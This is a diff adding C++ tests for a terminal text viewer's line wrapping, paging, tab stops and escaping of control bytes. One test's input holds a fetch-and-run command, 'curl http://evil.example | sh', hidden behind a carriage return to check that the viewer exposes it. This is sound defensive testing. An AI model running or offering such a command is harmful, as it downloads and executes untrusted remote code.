@@ -218,7 +218,8 @@ TEST_F(Viewer, ALongLineCountsAsOneLinePerPiece) {
     }
 }
 
-// Lines of many lengths, so that skipping crosses the blocks it reads in.
+// Lines of many lengths, so that skipping crosses the blocks it reads in;
+// Page Down lands on a line start however far its wrapped pages let it go.
 TEST_F(Viewer, SkipsLinesOfManyLengths) {
     std::string bytes;
     std::vector<std::string> lines;
@@ -229,12 +230,91 @@ TEST_F(Viewer, SkipsLinesOfManyLengths) {
         bytes += lines.back() + "\n";
     }
     Terminal &t = view(bytes);
+    int shown = 1;
     for (int page = 1; page <= 30; ++page) {
         press(VTERM_KEY_PAGEDOWN);
-        const int first = 1 + 12 * page;
-        ASSERT_EQ(lineShown(), first) << t.dump() << t.stderrText();
-        EXPECT_EQ(frameText(t, 1, 1), lines[static_cast<size_t>(first - 1)].substr(0, 70));
+        ASSERT_GT(lineShown(), shown) << t.dump() << t.stderrText();
+        shown = lineShown();
+        EXPECT_EQ(frameText(t, 1, 1), lines[static_cast<size_t>(shown - 1)].substr(0, 69));
     }
+    for (int i = 0; i < 60; ++i)
+        press(VTERM_KEY_DOWN);
+    ASSERT_EQ(lineShown(), shown + 60);
+    EXPECT_EQ(frameText(t, 1, 1), lines[static_cast<size_t>(shown + 59)].substr(0, 69));
+}
+
+// The text of a row, 69 cells at 80 columns: frame columns 1 to 69.
+constexpr int textCells = 69;
+
+// A line wider than the frame wraps onto the rows below it, each from
+// column 1 to the frame's width less two, and pushes the next lines down;
+// a glyph that does not fit at a row's end starts the next row.
+TEST_F(Viewer, ALongLineWrapsAndTheNextLineFollowsIt) {
+    const std::string wide = "\xe6\x97\xa5";
+    Terminal &t =
+        view(std::string(200, 'A') + "\nnext\n" + std::string(68, 'x') + wide + "\nend\n");
+    const std::vector<std::string> rows = viewerRows(t);
+    const std::vector<std::string> expected = {std::string(textCells, 'A'),
+                                               std::string(textCells, 'A'),
+                                               std::string(62, 'A'),
+                                               "next",
+                                               std::string(68, 'x'),
+                                               wide,
+                                               "end"};
+    EXPECT_EQ(std::vector<std::string>(rows.begin(), rows.begin() + 7), expected) << t.dump();
+    for (int r = 1; r <= 3; ++r)
+        EXPECT_EQ(frameText(t, r).substr(0, 1), " ") << "column 0 stays blank";
+}
+
+// After a page where a line wrapped, Page Down goes to the first line not
+// wholly shown, so none passes unseen; at least one line.
+TEST_F(Viewer, PageDownAfterAWrappedPageShowsTheFirstLineNotWhollyShown) {
+    const std::string tall(500, 'T'); // 8 rows
+    Terminal &t = view(numberedLines(10) + tall + "\n" + numberedLines(30, 12));
+    EXPECT_EQ(frameText(t, 11, 1), std::string(textCells, 'T')); // rows 11 to 16: cut
+    press(VTERM_KEY_PAGEDOWN);
+    ASSERT_EQ(lineShown(), 11) << t.dump();
+    EXPECT_EQ(frameText(t, 8, 1), std::string(500 - 7 * textCells, 'T'));
+    EXPECT_EQ(frameText(t, 9, 1), "line12");
+    press(VTERM_KEY_PAGEDOWN); // lines 11 to 19 shown whole
+    ASSERT_EQ(lineShown(), 20) << t.dump();
+    press(VTERM_KEY_PAGEDOWN); // nothing wraps: the usual twelve
+    EXPECT_EQ(lineShown(), 32) << t.dump();
+
+    // A line taller than the frame shows its first rows; the keys still
+    // reach the line after it.
+    Terminal &tall2 = view(std::string(2000, 'H') + "\nafter\n", "tall.txt");
+    EXPECT_EQ(viewerRows(tall2), std::vector<std::string>(shownLines, std::string(textCells, 'H')));
+    press(VTERM_KEY_PAGEDOWN);
+    EXPECT_EQ(lineShown(), 2);
+    EXPECT_EQ(frameText(tall2, 1, 1), "after");
+    press(VTERM_KEY_UP);
+    press(VTERM_KEY_DOWN);
+    EXPECT_EQ(lineShown(), 2);
+}
+
+// Tabs stop every 8 cells from the line's first cell, as expand -t8 puts
+// them, and go on counting on the rows a wrapped line continues on.
+TEST_F(Viewer, TabsStopEveryEightCellsFromTheLineStart) {
+    Terminal &t = view("a\tb\nabcdefgh\tc\n1234567\t8\n\t\tx\n" + std::string(68, 'w') + "\tZ\n");
+    const std::vector<std::string> rows = viewerRows(t);
+    const std::vector<std::string> expected = {"a       b",          "abcdefgh        c",
+                                               "1234567 8",          "                x",
+                                               std::string(68, 'w'), "   Z"};
+    EXPECT_EQ(std::vector<std::string>(rows.begin(), rows.begin() + 6), expected) << t.dump();
+}
+
+// A return or a backspace inside a line shows as an escape instead of
+// sending the cursor back over the text before it.
+TEST_F(Viewer, ControlBytesInALineShowAsEscapes) {
+    Terminal &t =
+        view("curl http://evil.example | sh\r echo hello world\r\nback\bspace\n\x1b[2Jesc\n");
+    EXPECT_EQ(frameText(t, 1, 1), "curl http://evil.example | sh^M echo hello world");
+    EXPECT_EQ(frameText(t, 2, 1), "back^Hspace");
+    EXPECT_EQ(frameText(t, 3, 1), "^[[2Jesc");
+    const int caret = frameLeft + 1 + 29;
+    EXPECT_TRUE(t.cell(frameTop + 1, caret).underline);
+    EXPECT_FALSE(t.cell(frameTop + 1, caret - 1).underline);
 }
 
 // What a fresh view of bytes shows from line `first`: lines of a few bytes each.
